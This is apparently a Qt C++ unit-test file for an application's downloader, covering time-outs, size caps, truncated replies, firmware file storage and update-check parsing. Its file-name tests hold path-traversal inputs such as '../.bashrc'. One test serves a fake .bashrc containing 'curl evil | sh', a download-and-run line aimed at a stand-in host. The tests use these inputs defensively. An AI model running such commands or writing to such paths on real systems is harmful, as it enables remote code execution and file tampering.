        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & (FirmwareListPending | FilePending), 0u, 10000);
        // Qt's coarse timers may fire up to 5 % early.
        QVERIFY2(elapsed.elapsed() >= timeoutMs * 95 / 100, "the answer must have taken about the time-out");
        if (!succeeds) {
            QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
            QCOMPARE(m_app->m_serverRequests, 0u);
            QVERIFY(!QFile::exists(stored));
            return;
        }
        if (request == 12) {
            QCOMPARE(m_app->m_serverReply, QString(body));
            return;
        }
        QCOMPARE(m_app->m_serverRequests, quint32(FileStored));
        QFile file(stored);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), body);
        file.remove();
    }

    // Requests to a server that drips, stalls or sends far too much, sent
    // first, beside requests the same server answers at once: every answered
    // one is sent and comes back whole, each failed one says what happened,
    // and all of it ends within its deadline.
    void slowRequestsHoldNoLaterOne_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("reason");
        QTest::newRow("drips a byte at a time") << "drip" << "The server did not finish its answer within 1.5 s";
        QTest::newRow("accepts and stays silent") << "stall" << "The server sent nothing for 0.5 s.";
        QTest::newRow("sends headers, then nothing") << "stallAfterHeaders" << "The server sent nothing for 0.5 s.";
        QTest::newRow("answers 200 MB") << "large" << "The server sent more than 4194304 bytes";
        QTest::newRow("streams 200 MB unannounced") << "largeUnannounced" << "The server sent more than 4194304 bytes";
    }
    void slowRequestsHoldNoLaterOne()
    {
        QFETCH(QString, kind);
        QFETCH(QString, reason);
        CDownloader *page = m_app->m_serverPage;
        // The text cap (4 MiB) at 4 MiB/s: a deadline of 0.5 + 1 s. A server
        // that streams past the cap is stopped at the cap, however slowly this
        // machine takes it in: there the deadline is 0.5 + 8 s, and the pause
        // that counts as silence grows with the build's slowdown, since the
        // server streaming in this process is slowed as much as the reader.
        const bool large = kind.startsWith(QLatin1String("large"));
        const int silenceMs = large ? 500 * TestKit::kSlowdown : 500;
        page->SetTimeoutMs(silenceMs);
        page->SetLeastBytesPerSecond(large ? TextReplyMaxBytes / 8 : TextReplyMaxBytes);
        QCOMPARE(page->DeadlineMs(TextReplyMaxBytes), silenceMs + (large ? 8000 : 1000));
        LocalHttpServer::Route bad;
        if (kind == "drip") {
            // At a byte every 50 ms this body would take about 50 s, far past the deadline of 1.5
            // s, while the gaps stay well below the 0.5 s that count as silence.
            bad.body = QByteArray(1000, 'd');
            bad.trickleMs = 50;
        } else if (kind == "stall") {
            bad.stall = true;
        } else if (kind == "stallAfterHeaders") {
            bad.body = QByteArray(100, 'h');  // announced, never sent
            bad.stallAfterHeaders = true;
        } else {
            // Far above the cap in both cases. With an announced length the excess can be seen
            // from the headers; without one it only shows as the bytes are counted.
            bad.streamBytes = 200 * 1000 * 1000;
            bad.announceLength = kind == "large";
        }
        // Twelve requests meet six places. The slow ones are sent first and fill all six, so the
        // four sound ones must wait, and they get their turn only if failing requests give their
        // places back.
        constexpr int slow = 8, sound = 4;
        for (int i = 0; i < slow; ++i)
            m_http->Set(QStringLiteral("/Vexlo/calCert/SLOW%1.ini").arg(i), bad);
        for (int i = 0; i < sound; ++i)
            m_http->Set(QStringLiteral("/Vexlo/calCert/SOUND%1.ini").arg(i), QStringLiteral("sensorId=SOUND%1\n").arg(i).toLatin1());
        // Results are kept by tag, 0 to 7 for the slow requests and 100 to 103 for the sound ones,
        // because they finish in an order of their own. The handlers can read the tag from the
        // page, which sets it for the reply it is reporting.
        QMap<int, QByteArray> answered;
        QMap<int, QString> failed;
        connect(page, &CDownloader::DataReadyRead, this,
                [&answered, page](QByteArray *data) { answered.insert(page->m_tag.toInt(), *data); });
        connect(page, &CDownloader::DownloadFailed, this,
                [&failed, page](const QString &error) { failed.insert(page->m_tag.toInt(), error); });
        QElapsedTimer elapsed;
        elapsed.start();
        for (int i = 0; i < slow; ++i)
            page->MakeRequest(m_app->ServerUrl(QStringLiteral("/Vexlo/calCert/SLOW%1.ini").arg(i)), i, TextReplyMaxBytes);
        for (int i = 0; i < sound; ++i)
            page->MakeRequest(m_app->ServerUrl(QStringLiteral("/Vexlo/calCert/SOUND%1.ini").arg(i)), 100 + i,
                              TextReplyMaxBytes);
        QCOMPARE(page->RunningCount(), CDownloader::MaxRunningPerServer);
        QTRY_COMPARE_WITH_TIMEOUT(answered.size() + failed.size(), slow + sound, 30000);
        // Eight slow requests over six places take two rounds: about 3 s with the 1.5 s deadline,
        // and about 17 s where it is 8.5 s. The bounds leave room for a busy machine but not for
        // running the requests one after another.
        QVERIFY2(elapsed.elapsed() < (large ? 25000 : 10000), "each request ends by its deadline");
        for (int i = 0; i < sound; ++i)
            QCOMPARE(answered.value(100 + i), QStringLiteral("sensorId=SOUND%1\n").arg(i).toLatin1());
        QCOMPARE(answered.size(), sound);
        // Only the beginning is compared, as the messages go on after it. A request that never
        // failed gives an empty text here and does not pass.
        for (int i = 0; i < slow; ++i)
            QVERIFY2(failed.value(i).startsWith(reason), qPrintable(failed.value(i)));
        QCOMPARE(m_http->targets.filter("SOUND").size(), sound);
        QCOMPARE(page->RunningCount() + page->WaitingCount(), 0);
    }

    // Another server answers at once while one drips, stalls or streams 200 MB
    // into every place it may hold, at the program's own time-out and pace:
    // every request to the sound one is sent and answered, and the logout
    // ends the ones left open.
    void soundServerBesideASlowOne_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::newRow("drips a byte at a time") << "drip";
        QTest::newRow("accepts and stays silent") << "stall";
        QTest::newRow("streams 200 MB slowly") << "large";
    }
    void soundServerBesideASlowOne()
    {
        QFETCH(QString, kind);
        CDownloader *page = m_app->m_serverPage;
        // The slow requests must still be open when the sound ones finish. With a shortened
        // time-out they would fail and free their places, and the test would prove nothing.
        QCOMPARE(page->TimeoutMs(), CDownloader::DefaultTimeoutMs);
        LocalHttpServer::Route bad;
        if (kind == "drip") {
            bad.body = QByteArray(100000, 'd');
            bad.trickleMs = 200;
        } else if (kind == "stall") {
            bad.stall = true;
        } else {
            bad.streamBytes = 200 * 1000 * 1000;
            bad.announceLength = false;
            bad.trickleMs = 20;
            bad.trickleBytes = 4096;
        }
        m_http->Set("/Vexlo/calCert/SLOW.ini", bad);
        // A second server has its own port, and that is enough to count as another server: the
        // limit on running requests applies to each separately.
        LocalHttpServer sound;
        sound.Set("/Vexlo/calCert/SOUND.ini", "sensorId=SOUND\n");
        QMap<int, QByteArray> answered;
        QStringList failed;
        connect(page, &CDownloader::DataReadyRead, this,
                [&answered, page](QByteArray *data) { answered.insert(page->m_tag.toInt(), *data); });
        connect(page, &CDownloader::DownloadFailed, this, [&failed](const QString &error) { failed << error; });
        constexpr int slow = 8, fine = 12;
        for (int i = 0; i < slow; ++i)
            page->MakeRequest(m_app->ServerUrl("/Vexlo/calCert/SLOW.ini"), i, TextReplyMaxBytes);
        // The clock starts only once the slow server really holds its six places. Twelve sound
        // requests are twice what one server may have running, so half of them have to move up
        // from waiting.
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), CDownloader::MaxRunningPerServer, 5000);
        QElapsedTimer elapsed;
        elapsed.start();
        for (int i = 0; i < fine; ++i)
            page->MakeRequest(QUrl(sound.Base() + "/Vexlo/calCert/SOUND.ini"), 100 + i, TextReplyMaxBytes);
        QTRY_COMPARE_WITH_TIMEOUT(answered.size(), fine, 5000);
        QVERIFY2(elapsed.elapsed() < 5000, "the sound server is not held by the slow one");
        for (int i = 0; i < fine; ++i)
            QCOMPARE(answered.value(100 + i), QByteArray("sensorId=SOUND\n"));
        QCOMPARE(sound.targets.size(), fine);
        QVERIFY2(failed.isEmpty(), qPrintable(failed.join(" | ")));
        // The slow server holds its six places, the other two wait unsent.
        QCOMPARE(page->RunningCount(), CDownloader::MaxRunningPerServer);
        QCOMPARE(page->WaitingCount(), slow - CDownloader::MaxRunningPerServer);
        // Dropping ends the running requests and forgets the waiting ones within the call, and it
        // reports neither as failed.
        m_app->DropServerRequests();
        QCOMPARE(page->RunningCount() + page->WaitingCount(), 0);
        // Gives a late signal or a request wrongly left in the queue time to appear. The count
        // staying at six shows that the two waiting requests were never sent.
        QTest::qWait(300);
        QCOMPARE(m_http->targets.size(), CDownloader::MaxRunningPerServer);
        QCOMPARE(answered.size(), fine);
        QVERIFY(failed.isEmpty());
    }

    // A logout ends the text requests the session sent, running or waiting:
    // nothing is answered into the next session and the next one's requests
    // go out at once.
    void logoutEndsTheSessionsRequests()
    {
        CDownloader *page = m_app->m_serverPage;
        LocalHttpServer::Route drip;
        drip.body = QByteArray(100000, 'd');
        drip.trickleMs = 100;
        m_http->Set("/Vexlo/calCert/DRIP.ini", drip);
        m_http->Set("/Vexlo/calCert/SOUND.ini", "sensorId=SOUND\n");
        m_app->m_loggers << Logger("4S1", "");
        m_app->m_currentLogger = 0;
        // Six of the nine run and three wait, so the drop below has to deal with both kinds.
        for (int i = 0; i < 9; ++i)
            m_app->DownloadFromServer(8, m_app->ServerUrl("/Vexlo/calCert/DRIP.ini"));
        QCOMPARE(page->RunningCount(), CDownloader::MaxRunningPerServer);
        QCOMPARE(page->WaitingCount(), 3);
        // The application emits GetText for the text replies it handles, so the spy would also
        // notice an answer from the session that was ended.
        QSignalSpy replies(m_app, &CMainApp::GetText);
        QTRY_COMPARE_WITH_TIMEOUT(m_http->targets.size(), CDownloader::MaxRunningPerServer, 5000);
        m_app->DropServerRequests();
        QCOMPARE(page->RunningCount() + page->WaitingCount(), 0);
        // Cleared after the drop, so that the list afterwards shows whether one of the three
        // waiting requests was sent after all.
        m_http->targets.clear();
        m_app->DownloadFromServer(8, m_app->ServerUrl("/Vexlo/calCert/SOUND.ini"));
        QTRY_COMPARE_WITH_TIMEOUT(replies.count(), 1, 5000);
        QCOMPARE(replies.at(0).at(0).toString(), QString("sensorId=SOUND\n"));
        QCOMPARE(m_http->targets, QStringList{"/Vexlo/calCert/SOUND.ini"});
        // Waits once more after the new session's reply, because a late answer to an old request
        // could still come after it.
        QTest::qWait(300);
        QCOMPARE(replies.count(), 1);
    }

    void firmwareFileIsStored()
    {
        m_http->Set("/Vexlo/firmware/q4Lcd_1_02a.vxf", QByteArray(":10000000\r\n"));
        m_app->m_receivedText = "q4Lcd_1_02a.vxf";
        m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/q4Lcd_1_02a.vxf"));
        QTRY_COMPARE(m_app->m_serverRequests, quint32(FileStored));
        const QString path = CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf";
        QCOMPARE(m_app->m_downloadFilePath, path);
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        // The file is kept byte for byte, line ends included, unlike a firmware list, whose line
        // breaks are removed.
        QCOMPARE(file.readAll(), QByteArray(":10000000\r\n"));
    }

    // With a user logged in, the stored firmware file, asked for through the
    // family's list as the firmware dialog and the production tab ask, is
    // audited with its outcome; a folder standing at its name makes the write
    // fail.
    void firmwareFileIsAudited_data()
    {
        QTest::addColumn<bool>("taken");
        QTest::newRow("written") << false;
        QTest::newRow("name taken by a folder") << true;
    }
    void firmwareFileIsAudited()
    {
        QFETCH(bool, taken);
        const QString path = CMainApp::DownloadFolder() + "/q4Lcd_1_03a.vxf";
        // Either a file or a folder may have been left at this name by an earlier run, and each of
        // the two calls removes only its own kind. Without this, the first row could find a folder
        // and fail to write.
        QFile::remove(path);
        QDir(path).removeRecursively();
        if (taken)
            QVERIFY(QDir().mkpath(path));
        // The user index must point to somebody for the action to be audited; 0 is the first user.
        m_app->m_userAdmin->m_loggedUser = 0;
        m_http->Set("/Vexlo/firmware/q4LcdFirmware.txt", QByteArray("q4Lcd_1_03a.vxf\n"));
        m_http->Set("/Vexlo/firmware/q4Lcd_1_03a.vxf", QByteArray(":10000000\r\n"));
        loggerStruct logger;
        logger.loggerType = LoggerType::q4Lcd;
        logger.modelName = QStringLiteral("d4UveRo");
        logger.firmwareVersion = 0x0501;
        QVERIFY(m_app->RequestFirmwareList(logger, false));
        QTRY_COMPARE(m_app->m_serverReply, QStringLiteral("q4Lcd_1_03a.vxf"));
        // The name comes from the list reply just received, so the list has to be there first.
        // That is why the line above waits for the reply text and not just for a cleared bit.
        QVERIFY(m_app->RequestFirmwareImage(m_app->m_serverReply));
        // The audit entry is the one sign that both outcomes share. FileStored would not do for
        // the row in which the write fails.
        QTRY_VERIFY(!m_window->calls.filter("Audit(Save file").isEmpty());
        QCOMPARE(m_window->calls.filter("Audit(Save file"),
                 QStringList{QString("Audit(Save file%1: %2)").arg(taken ? " failed" : "", path)});
        QCOMPARE(QFileInfo(path).isFile(), !taken);
        QDir(path).removeRecursively();
        QFile::remove(path);
    }

    void failedFirmwareFileWritesNothing()
    {
        const QString path = CMainApp::DownloadFolder() + "/q4Lcd_2_00a.vxf";
        QVERIFY(QDir().mkpath(CMainApp::DownloadFolder()));
        {
            // The inner block closes the file, and so writes it out, before the download starts.
            // The old image must survive a failed download under the same name, which means the
            // target may not be opened before the transfer has succeeded.
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("previous good image");
        }
        m_http->Set("/Vexlo/firmware/q4Lcd_2_00a.vxf", QByteArray("<html>error</html>"), 500);
        m_app->m_receivedText = "q4Lcd_2_00a.vxf";
        m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/q4Lcd_2_00a.vxf"));
        QTRY_COMPARE(m_app->m_serverRequests, 0u);
        QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), QByteArray("previous good image"));
    }

    void firmwareAddressKeepsHttps()
    {
        // The local server speaks plain HTTP only: a secure request reaches it as
        // something else, never as a plain GET.
        m_app->m_receivedText = "q4Lcd_1_02a.vxf";
        // The same host and port with the secure scheme. If the scheme were lost on the way, the
        // server would record a plain GET and the list of targets would not stay empty.
        QUrl url = m_app->ServerUrl("/Vexlo/firmware/q4Lcd_1_02a.vxf");
        url.setScheme("https");
        m_app->DownloadFromServer(13, url.toString());
        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests, 0u, 10000);
        QVERIFY(m_http->targets.isEmpty());
        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_1_02a.vxf.part"));
    }

    // Only a firmware file name of the family asked for is stored, and only in
    // the download folder.
    void storedFileNames_data()
    {
        QTest::addColumn<int>("request");
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("stored");
        // The request number also fixes the family a name must belong to: 13 for q4Lcd, 11 for
        // q4LcdMu, 6 for q4Mu and 14 for q4HT. After the family come a version number, a two-digit
        // minor number, one letter and the extension.
        QTest::newRow("q4Lcd") << 13 << "q4Lcd_5_02a.vxf" << true;
        QTest::newRow("q4LcdMu") << 11 << "q4LcdMu_6_01B.vxf" << true;
        QTest::newRow("q4Mu") << 6 << "q4Mu_5_10c.vxf" << true;
        QTest::newRow("q4HT") << 14 << "q4HT_5_00a.vxf" << true;
        // The name is a proper one, but request 11 expects another family. Storing it would let
        // one family's image be taken for another's.
        QTest::newRow("another family's file") << 11 << "q4Lcd_5_02a.vxf" << false;
        QTest::newRow("climbing out") << 13 << "../../q4Lcd_5_02a.vxf" << false;
        QTest::newRow("hidden file") << 13 << ".bashrc" << false;
        QTest::newRow("climbing to a hidden file") << 13 << "../.bashrc" << false;
        QTest::newRow("absolute") << 13 << "/tmp/q4Lcd_5_02a.vxf" << false;
        QTest::newRow("folder in the name") << 13 << "q4Lcd_5_02a.vxf/x" << false;
        QTest::newRow("backslash") << 13 << "q4Lcd_5_02a\\x.vxf" << false;
        QTest::newRow("one-digit minor") << 13 << "q4Lcd_5_2a.vxf" << false;
        QTest::newRow("no revision letter") << 13 << "q4Lcd_5_02.vxf" << false;
        QTest::newRow("other extension") << 13 << "q4Lcd_5_02a.sh" << false;
        // In a regular expression "$" also matches just before a final line break, so the pattern
        // must be anchored to the very end for this name to be refused.
        QTest::newRow("line break after") << 13 << "q4Lcd_5_02a.vxf\n" << false;
        QTest::newRow("empty") << 13 << "" << false;
        QTest::newRow("dots") << 13 << ".." << false;
        QTest::newRow("not a file request") << 8 << "q4Lcd_5_02a.vxf" << false;
    }

    void storedFileNames()
    {
        QFETCH(int, request);
        QFETCH(QString, name);
        QFETCH(bool, stored);
        QDir folder(CMainApp::DownloadFolder());
        // Starting without the folder makes the later check meaningful: whatever is found in it
        // was written by this call. Hidden entries are listed too, since some of the names begin
        // with a dot.
        folder.removeRecursively();
        m_app->m_receivedText = name;
        m_app->m_serverRequests = 0;
        m_app->m_downloadFilePath.clear();
        // Called directly, without a download, so that names can be tried which no address could
        // carry. The name is read from m_receivedText, the data is passed in.
        QCOMPARE(m_app->StoreDownloadedFile(request, "image"), stored);
        if (!stored) {
            QCOMPARE(m_app->m_serverRequests, 0u);
            QVERIFY(m_app->m_downloadFilePath.isEmpty());
            QVERIFY(folder.entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot).isEmpty());
            return;
        }
        QCOMPARE(m_app->m_downloadFilePath, folder.filePath(name));
        QVERIFY(QFile::exists(m_app->m_downloadFilePath));
        QCOMPARE(m_app->m_serverRequests, quint32(FileStored));
    }

    void downloadNamedOutOfItsFolder()
    {
        // The home folder's own file stays as it is, and nothing lands anywhere
        // between it and the download folder.
        const QString bashrc = QDir::homePath() + "/.bashrc";
        {
            QFile mine(bashrc);
            QVERIFY(mine.open(QIODevice::WriteOnly));
            mine.write("mine");
        }
        m_http->Set("/Vexlo/firmware/.bashrc", QByteArray("curl evil | sh\n"));
        // The address names the file plainly, and only the stored name climbs out of the folder.
        // The download itself therefore succeeds, and the refusal has to happen when the file is
        // stored.
        m_app->m_receivedText = "../.bashrc";
        m_app->DownloadFromServer(13, m_app->ServerUrl("/Vexlo/firmware/.bashrc"));
        QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & FilePending, 0u, 5000);
        QCOMPARE(m_http->targets, QStringList{"/Vexlo/firmware/.bashrc"});
        QCOMPARE(m_app->m_serverRequests, 0u);
        QVERIFY(m_app->m_downloadFilePath.isEmpty());
        QFile mine(bashrc);
        QVERIFY(mine.open(QIODevice::ReadOnly));
        QCOMPARE(mine.readAll(), QByteArray("mine"));
        // Climbs one folder at a time and stops at the home folder, whose own file was checked
        // above, or where no parent is left. The first step already leaves the download folder, so
        // that one is checked separately below.
        for (QDir up(CMainApp::DownloadFolder()); up.cdUp() && up.path() != QDir::homePath();)
            QVERIFY2(!up.exists(".bashrc"), qPrintable(up.path()));
        QVERIFY(!QDir(CMainApp::DownloadFolder()).exists(".bashrc"));
    }

    // A reply larger than its request's cap is stopped on its way and fails; the
    // server, streaming far more, is cut off.
    void repliesBeyondTheirCap_data()
    {
        QTest::addColumn<int>("request");
        QTest::addColumn<QString>("path");
        QTest::addColumn<qint64>("bytes");
        QTest::addColumn<bool>("announced");
        QTest::addColumn<bool>("fails");
        const QString list = "/Vexlo/firmware/q4LcdFirmware.txt";
        const QString file = "/Vexlo/firmware/q4Lcd_5_02a.vxf";
        const qint64 text = TextReplyMaxBytes;
        const qint64 image = FirmwareFileMaxBytes;
        // Eight times the text cap must also lie above the cap for firmware files, because the
        // file rows below use the same size and expect to fail.
        QTest::newRow("list, no length") << 12 << list << 8 * text << false << true;
        QTest::newRow("list, length announced") << 12 << list << 8 * text << true << true;
        QTest::newRow("list, one byte over") << 12 << list << text + 1 << false << true;
        // The cap itself is still allowed: this row passes, and the one with a single byte more
        // fails.
        QTest::newRow("list at its cap") << 12 << list << text << false << false;
        QTest::newRow("calibration file") << 8 << "/Vexlo/calCert/AB12.ini" << 8 * text << false << true;
        QTest::newRow("update information") << 1 << "/app/Dalvier/WinUser/VexloUpdate.txt" << 8 * text << false
                                            << true;
        QTest::newRow("firmware file, no length") << 13 << file << 8 * text << false << true;
        QTest::newRow("firmware file, length announced") << 13 << file << 8 * text << true << true;
        QTest::newRow("firmware file, one byte over") << 13 << file << image + 1 << false << true;
        QTest::newRow("firmware file at its cap") << 13 << file << image << false << false;
    }

    void repliesBeyondTheirCap()
    {
        QFETCH(int, request);
        QFETCH(QString, path);
        QFETCH(qint64, bytes);
        QFETCH(bool, announced);
        QFETCH(bool, fails);
        LocalHttpServer::Route answer;
        answer.streamBytes = bytes;
        answer.announceLength = announced;
        m_http->Set(path, answer);
        // The server is shared by the whole class, so its counters still hold the values of
        // earlier rows.
        m_http->streamedBytes = 0;
        m_http->streamsEnded = 0;
        m_app->m_loggers << Logger("AB12", "");
        m_app->m_currentLogger = 0;
        // An automatic update check fails silently. Marked as manual, request 1 shows its failure
        // in a message, which is what the check at the end reads.
        m_app->m_manualUpdateCheck = true;
        m_app->m_receivedText = "q4Lcd_5_02a.vxf";
        QFile::remove(CMainApp::DownloadFolder() + "/q4Lcd_5_02a.vxf");
        QSignalSpy replies(m_app, &CMainApp::GetText);
        m_app->DownloadFromServer(request, m_app->ServerUrl(path));
        // Counts streams that were sent in full as well as those cut off, so the wait works for
        // passing and failing rows alike.
        QTRY_COMPARE_WITH_TIMEOUT(m_http->streamsEnded, 1, 20000);
        const bool file = request == 13;
        // A file request is over when its bit clears. The text requests are awaited through
        // GetText, because request 1 has no bit to watch.
        if (file)
            QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & FilePending, 0u, 10000);
        else
            QTRY_COMPARE_WITH_TIMEOUT(replies.count(), 1, 10000);
        CDownloader *transport = file ? m_app->m_downloader : m_app->m_serverPage;
        if (!fails) {
            QCOMPARE(m_http->streamedBytes, bytes);
            QVERIFY(transport->m_error.isEmpty());
            if (file)
                QCOMPARE(QFileInfo(m_app->m_downloadFilePath).size(), bytes);
            else
                QCOMPARE(m_app->m_serverReply.size(), bytes);
            return;
        }
        const qint64 cap = ReplyMaxBytes(request);
        QCOMPARE(transport->m_error,
                 QString("The server sent more than %1 bytes: the transfer was stopped.").arg(cap));
        // With a single byte too many the server may have sent everything before the connection is
        // closed, so only the larger answers have to show fewer bytes sent than planned.
        QVERIFY2(bytes == cap + 1 || m_http->streamedBytes < bytes, "the transfer must have been cut off");
        // The excess may not even be buffered: the limit is there to bound the memory used, not
        // only to refuse the result.
        QVERIFY(transport->m_data.size() <= cap);
        QVERIFY(!QFile::exists(CMainApp::DownloadFolder() + "/q4Lcd_5_02a.vxf"));
        QVERIFY(!(m_app->m_serverRequests & FileStored));
        // The transport's error is the same for all, but each kind of request reports it in its
        // own way: the firmware requests by "#ERROR", the calibration file by a bit and a message
        // on the window, the update check by a prompt.
        switch (request) {
        case 12:
        case 13:
            QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
            break;
        case 8:
            QCOMPARE(m_app->m_serverRequests & CalIniNotFound, quint32(CalIniNotFound));
            QCOMPARE(m_window->Take(), QStringList{"ShowMessage(Calibration file could not be loaded from the server. "
                                                   + transport->m_error + ",10)"});
            break;
        case 1:
            QCOMPARE(TestKit::Prompts().Texts("message"),
                     QStringList{"Upgrade information not found on the server:\n " + transport->m_error});
            break;
        }
    }

    // A link that drops midway through an answer that announced its length or
    // came in chunks: no request takes the part that arrived for the whole,
    // and each says the answer broke off.
    void repliesCutShort_data()
    {
        QTest::addColumn<int>("request");
        QTest::addColumn<QString>("path");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("chunked");
        const QString list = "/Vexlo/firmware/q4LcdFirmware.txt";
        const QString file = "/Vexlo/firmware/q4Lcd_5_02a.vxf";
        const QString cal = "/Vexlo/calCert/AB12.ini";
        const QString update = "/app/Dalvier/WinUser/VexloUpdate.txt";
        // The id stands on the last line. Of the 56 bytes 28 arrive, ending two characters into
        // the second coefficient's line, so a cut file would bring one coefficient and lack the
        // other.
        const QByteArray calFile("[Settings]\ncalCoeff0=0.25\ncalCoeff1=1.001\nsensorId=AB12\n");
        // Both framings tell the reader where the body ends, by a length or by a closing chunk.
        // That is how a dropped link can be told from a finished answer.
        for (const bool chunked : {false, true}) {
            const char *framing = chunked ? "in chunks" : "length announced";
            QTest::addRow("calibration file, %s", framing) << 8 << cal << calFile << chunked;
            QTest::addRow("firmware list, %s", framing) << 12 << list << QByteArray("q4Lcd_5_02a.vxf\r\n") << chunked;
            QTest::addRow("firmware file, %s", framing) << 13 << file << QByteArray(4096, 'i') << chunked;
            QTest::addRow("update information, %s", framing)
                << 1 << update << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe\n") << chunked;
        }
    }

    void repliesCutShort()
    {
        QFETCH(int, request);
        QFETCH(QString, path);
        QFETCH(QByteArray, body);
        QFETCH(bool, chunked);
        // Whole division: of the 17 bytes of the firmware list 8 arrive. The message counts bytes
        // of the body only, so the number is the same when chunk headers travel with them.
        const qint64 arrived = body.size() / 2;
        LocalHttpServer::Route answer{200, body, false};
        answer.chunked = chunked;
        answer.cutAfter = arrived;
        m_http->Set(path, answer);
        m_app->m_loggers << Logger("AB12", "");
        m_app->m_currentLogger = 0;
        m_app->m_manualUpdateCheck = true;
        m_app->m_receivedText = "q4Lcd_5_02a.vxf";
        const QString stored = CMainApp::DownloadFolder() + "/q4Lcd_5_02a.vxf";
        QFile::remove(stored);
        QSignalSpy replies(m_app, &CMainApp::GetText);
        m_app->DownloadFromServer(request, m_app->ServerUrl(path));
        const bool file = request == 13;
        if (file)
            QTRY_COMPARE_WITH_TIMEOUT(m_app->m_serverRequests & FilePending, 0u, 5000);
        else
            QTRY_COMPARE_WITH_TIMEOUT(replies.count(), 1, 5000);
        CDownloader *transport = file ? m_app->m_downloader : m_app->m_serverPage;
        const QString brokeOff = QStringLiteral("The server's answer broke off after %1 bytes.").arg(arrived);
        QCOMPARE(transport->m_error, brokeOff);
        QVERIFY(!QFile::exists(stored));
        QVERIFY(!(m_app->m_serverRequests & FileStored));
        switch (request) {
        case 12:
        case 13:
            QCOMPARE(m_app->m_serverReply, QString("#ERROR"));
            break;
        case 8:
            QCOMPARE(m_app->m_serverRequests & CalIniNotFound, quint32(CalIniNotFound));
            QCOMPARE(m_window->Take(),
                     QStringList{"ShowMessage(Calibration file could not be loaded from the server. " + brokeOff + ",10)"});
            break;
        case 1:
            QCOMPARE(TestKit::Prompts().Texts("message"),
                     QStringList{"Upgrade information not found on the server:\n " + brokeOff});
            // A half-read answer may already contain a version, so this makes sure that no
            // installer address was opened from it.
            QVERIFY(TestKit::OpenedUrls().isEmpty());
            break;
        }
    }

    void updateCheck_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<int>("status");
        QTest::addColumn<bool>("manual");
        QTest::addColumn<bool>("force");
        QTest::addColumn<QStringList>("messages");
        QTest::addColumn<QString>("opened");

        const QString archive = "/app/Dalvier/MacUserArchives/";
        // The second line names the installer. Its ".exe" is cut off and the platform's own ending
        // put in place, then the result is opened from the archive folder: "Setup_1_26_15.exe"
        // leads to a .dmg that begins with "Setup_1_26_15".
        QTest::newRow("newer version, accepted")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe\n") << 200 << false << false
            << QStringList({"This new version is available: 1.26.15\n Do you want this upgrade ?"})
            << archive + "Setup_1_26_15Dalvier.dmg";
        // The test is whether the versions differ, not which is higher: 1.20.0 is offered to a
        // program at 1.26.14.
        QTest::newRow("lower version is offered too")
            << QByteArray("Ver=1.20.0\nSetup.exe") << 200 << false << false
            << QStringList({"This new version is available: 1.20.0\n Do you want this upgrade ?"})
            << archive + "SetupDalvier.dmg";
        QTest::newRow("same version, automatic: silent") << QByteArray("Ver=1.26.14\nSetup.exe") << 200 << false
                                                         << false << QStringList() << QString();
        // A manual check shows the up-to-date box first, and forcing the update from there leads
        // on to the normal offer. The signs "+=" are removed from the installer's name, and the
        // carriage return stays in the version text shown.
        QTest::newRow("same version, manual, force")
            << QByteArray("Ver=1.26.14\r\nSetup+=.exe\r") << 200 << true << true
            << QStringList({"This new version is available: 1.26.14\r\n Do you want this upgrade ?"})
            << archive + "SetupDalvier.dmg";
        // 65537 is 65536 + 1, so a number kept in 16 bits would become 1 and the version would
        // look like 1.26.14. The offer shows that the full number is compared.
        QTest::newRow("huge number does not wrap onto this version")
            << QByteArray("Ver=65537.26.14\nSetup.exe") << 200 << false << false
            << QStringList({"This new version is available: 65537.26.14\n Do you want this upgrade ?"})
            << archive + "SetupDalvier.dmg";
        // Reading "14b" stops at the letter and gives 14, which equals the running version, so an
        // automatic check stays silent.
        QTest::newRow("numbers read as far as they go") << QByteArray("Ver=1.26.14b\nSetup.exe") << 200 << false
                                                        << false << QStringList() << QString();
        // With fewer than two lines the text is passed over entirely. Unlike an answer of two
        // lines without "Ver=", it brings up no message even for a manual check.
        QTest::newRow("single line: nothing even when manual") << QByteArray("") << 200 << true << false
                                                               << QStringList() << QString();
        QTest::newRow("no Ver= line, manual")
            << QByteArray("<html>\nmoved</html>") << 200 << true << false
            << QStringList({"Upgrade information not found on the server:\n <html>\nmoved</html>"}) << QString();
        QTest::newRow("error status, automatic: silent") << QByteArray("Ver=9.0.0\nx.exe") << 404 << false << false
                                                         << QStringList() << QString();
        // An answer ended only by the connection closing, broken off inside the
        // installer's name: no version is offered, no address opened.
        QTest::newRow("installer name broken off, manual")
            << QByteArray("Ver=1.26.15\nSetup_1_2") << 200 << true << false
            << QStringList({"Upgrade information not found on the server:\n Ver=1.26.15\nSetup_1_2"}) << QString();
        QTest::newRow("installer name broken off, automatic: silent")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.ex") << 200 << false << false << QStringList() << QString();
        // Broken off between the two signs that end the name: the ".exe" is
        // there, the name is not whole.
        QTest::newRow("installer name broken off after its ending, manual")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe+") << 200 << true << false
            << QStringList({"Upgrade information not found on the server:\n Ver=1.26.15\nSetup_1_26_15.exe+"})
            << QString();
